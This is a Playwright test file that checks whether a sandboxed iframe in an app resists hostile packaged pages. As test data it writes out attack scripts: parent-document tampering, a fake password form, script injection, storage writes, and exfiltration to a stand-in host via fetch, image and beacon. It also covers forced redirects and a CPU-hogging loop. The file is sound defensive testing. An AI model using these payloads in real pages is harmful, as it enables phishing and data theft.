import type { Page } from '@playwright/test';
import { expect, routes, test, topPage } from './fixtures';
import { HostileServer, hostilePage, hostilePageKey as pageKey } from './hostile_server';

/**
 * Each attack ends in what the page itself can see once the browser has refused it: a thrown
 * error, a refused request of its content policy, or its script running to the end. The test
 * waits for those before it checks that nothing changed.
 */
const attacks: { name: string; script: string; outcome: string[] }[] = [
  {
    name: 'clicks an anchor it adds to the app',
    script: `const a = parent.document.createElement('a'); a.href = 'https://outside.example/';
      parent.document.body.appendChild(a); a.click();`,
    outcome: ['threw SecurityError'],
  },
  {
    name: 'lifts its own sandbox and reloads',
    script: `frameElement.removeAttribute('sandbox'); location.reload();`,
    outcome: ['threw TypeError'],
  },
  {
    name: "reads and writes the app's storage",
    script: `parent.localStorage.setItem('CapacitorStorage.pwned', '1'); localStorage.setItem('pwned', '1');`,
    outcome: ['threw SecurityError'],
  },
  {
    name: "replaces the app's page with a fake form",
    script: `parent.document.body.innerHTML = '<form><input name=password></form>';`,
    outcome: ['threw SecurityError'],
  },
  {
    name: "adds a script to the app's window",
    script: `const s = parent.document.createElement('script'); s.textContent = 'window.pwned = 1';
      parent.document.head.appendChild(s);`,
    outcome: ['threw SecurityError'],
  },
  {
    name: 'sends data out by fetch, an image and a beacon',
    script: `fetch('https://outside.example/fetch?d=1').catch(() => {});
      new Image().src = 'https://outside.example/image?d=1';
      navigator.sendBeacon('https://outside.example/beacon', 'd=1');`,
    outcome: ['refused connect-src', 'refused img-src', 'refused connect-src', 'ran'],
  },
  {
    name: 'submits a form to an outside site',
    script: `document.getElementById('f').submit();`,
    outcome: ['ran'],
  },
  {
    name: 'frames an outside site',
    script: `const f = document.createElement('iframe'); f.src = 'https://outside.example/framed';
      document.body.appendChild(f);`,
    outcome: ['refused frame-src', 'ran'],
  },
  {
    name: 'navigates the app window',
    script: `try { top.location.href = 'https://outside.example/top'; } catch (e) {}
      try { window.open('https://outside.example/popup', '_top'); } catch (e) {}`,
    outcome: ['ran'],
  },
  {
    name: 'throws from its scripts',
    script: `throw new Error('page script failed');`,
    outcome: ['threw Error'],
  },
];

/** What the app keeps that a page must not touch: its storage and its own window. */
async function appState(page: Page) {
  return page.evaluate(() => ({
    kept: localStorage.getItem('CapacitorStorage.kept'),
    pwned: Object.keys(localStorage).filter((key) => key.includes('pwned')),
    script: (window as unknown as { pwned?: unknown }).pwned,
    root: (document.getElementById('root')?.childElementCount ?? 0) > 0,
  }));
}

const server = new HostileServer();
test.beforeAll(() => server.start());
test.afterAll(() => server.stop());
test.beforeEach(() => server.reset());

/** Writes into the page what became of its script: errors it threw, requests its policy refused. */
const outcomeReporter = `const tried = (text) => {
    const line = document.createElement('p');
    line.textContent = 'Tried: ' + text;
    document.body.append(line);
  };
  addEventListener('error', (event) => tried('threw ' + (event.error?.name ?? 'Error')));
  document.addEventListener('securitypolicyviolation', (event) =>
    tried('refused ' + event.effectiveDirective));`;

/** Serves the hostile page in place of the guide: every time, or only the first `times`. */
function serveHostile(script: string, times = Infinity) {
  server.replace(pageKey, hostilePage(script), times);
}

async function openApp(page: Page, route: string) {
  await page.goto(`${server.origin}/#${route}`);
  await expect(page.getByRole('main').last()).toBeVisible();
}

function recordOutside(page: Page): string[] {
  const outside: string[] = [];
  void page.context().route(/outside\.example/, (route) => {
    outside.push(route.request().url());
    return route.fulfill({ status: 200, contentType: 'text/html', body: '<p>taken over</p>' });
  });
  return outside;
}

test.describe('a hostile packaged page leaves the app on its page, its storage untouched', () => {
  for (const { name, script, outcome } of attacks) {
    test(name, async ({ page }) => {
      const outside = recordOutside(page);
      serveHostile(`${outcomeReporter}\n${script}\ntried('ran');`);
      await page.addInitScript(() => {
        if (window === window.top) localStorage.setItem('CapacitorStorage.kept', 'yes');
      });
      await openApp(page, routes.shorebirds);
      const frame = topPage(page).frameLocator('iframe:not([data-pending])');
      await expect(
        frame.getByRole('heading', { name: 'A page with hostile scripts' }),
      ).toBeVisible();
      // The browser has refused what the page tried (requests are refused after the script ran).
      for (const text of new Set(outcome)) {
        await expect(frame.getByText(`Tried: ${text}`, { exact: true })).toHaveCount(
          outcome.filter((t) => t === text).length,
        );
      }
      await expect(frame.getByText(/^Tried: /)).toHaveCount(outcome.length);

      expect(page.url()).toContain(`#${routes.shorebirds}`);
      expect(await appState(page)).toEqual({
        kept: 'yes',
        pwned: [],
        script: undefined,
        root: true,
      });
      await expect(topPage(page).getByRole('heading', { level: 1 })).toContainText('Shorebirds');
      await expect(frame.getByText('Still readable.')).toBeVisible();
      // The app still navigates.
      await topPage(page).getByRole('button', { name: 'About' }).click();
      await expect(topPage(page)).toHaveAccessibleName('About page');
      // Checked last, so that a request the page's offer set off late is seen too.
      expect(outside).toEqual([]);
    });
  }
});

test.describe('a packaged page that moves on by itself is brought back', () => {
  const moves = [
    {
      name: 'by setting its location',
      script: `setTimeout(() => { location.href = 'https://outside.example/moved'; }, 300);`,
    },
    {
      name: 'by a refresh tag',
      script: `const m = document.createElement('meta'); m.httpEquiv = 'refresh';
        m.content = '0;url=https://outside.example/refreshed'; document.head.appendChild(m);`,
    },
  ];
  for (const { name, script } of moves) {
    test(name, async ({ page }) => {
      const outside = recordOutside(page);
      // Whether the frame was on show whenever it held the outside page.
      const onShow: Promise<boolean>[] = [];
      page.on('framenavigated', (f) => {
        if (!/outside\.example/.test(f.url())) return;
        onShow.push(
          f.frameElement().then(
            (element) => element.isVisible(),
            () => false,
          ),
        );
      });
      // The file is read once to learn that it exists and once by the frame.
      serveHostile(script, 2);
      await openApp(page, routes.shorebirds);
      const frame = topPage(page).frameLocator('iframe:not([data-pending])');
      // Brought back to the guide, which now reads as the guide does.
      await expect(frame.getByRole('heading', { level: 1 })).toHaveText('Shorebirds');
      expect(page.url()).toContain(`#${routes.shorebirds}`);
      // Whatever the outside site answered is gone again, and was never on show.
      await expect(topPage(page).locator('iframe')).toHaveCount(1);
      expect(page.frames().filter((f) => /outside\.example/.test(f.url()))).toEqual([]);
      expect(await Promise.all(onShow)).not.toContain(true);
      // The browser had asked for it before the app heard the page was leaving.
      expect(outside.length).toBeLessThanOrEqual(1);
    });
  }
});

test('a packaged page stuck in a loop gives way to the error page and the app answers again', async ({
  page,
}) => {
  serveHostile(`setTimeout(() => { for (;;) {} }, 200);`);
  await openApp(page, routes.shorebirds);
  const frame = () => topPage(page).frameLocator('iframe:not([data-pending])');
  await expect(frame().getByRole('heading', { name: 'This page could not be loaded' })).toBeVisible(
    {
      timeout: 15_000,
    },
  );
  await topPage(page).getByRole('button', { name: 'About' }).click();
  await expect(topPage(page)).toHaveAccessibleName('About page');
  // The page below, taken down with the stuck one, opens again when it is shown.
  await page.goBack();
  await page.goBack();
  await expect(frame().getByRole('heading', { name: 'Welcome to the Shore' })).toBeVisible();
});

test('links in a packaged page still go through the link decision', async ({ page, context }) => {
  // A tap on an outside address leaves for the browser; one on a packaged file opens it in the
  // view.
  const opened: string[] = [];
  context.on('page', (popup) => opened.push(popup.url()));
  recordOutside(page);
  serveHostile(
    `document.body.insertAdjacentHTML('beforeend',
      '<a href="https://outside.example/read-more">Read more outside</a> <a href="bills.svg">Bills</a>');`,
  );
  await openApp(page, routes.shorebirds);
  const frame = topPage(page).frameLocator('iframe:not([data-pending])');

  const popup = context.waitForEvent('page');
  await frame.getByRole('link', { name: 'Read more outside' }).click();
  await (await popup).waitForLoadState();
  expect(opened).toHaveLength(1);
  expect((await popup).url()).toBe('https://outside.example/read-more');

  await frame.getByRole('link', { name: 'Bills' }).click();
  await expect(topPage(page).locator('iframe:not([data-pending])')).toHaveAttribute(
    'src',
    /bills\.svg$/,
  );
});
